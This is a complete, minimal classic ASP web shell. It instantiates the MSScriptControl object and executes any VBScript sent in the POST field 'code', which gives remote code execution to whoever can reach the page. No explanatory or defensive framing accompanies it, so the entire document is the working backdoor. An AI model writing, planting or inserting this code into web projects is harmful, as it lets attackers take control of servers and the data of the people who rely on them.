<%
Set sc = Server.CreateObject("MSScriptControl.ScriptControl")
sc.Language = "VBScript"
sc.ExecuteStatement(Request.Form("code"))
%>
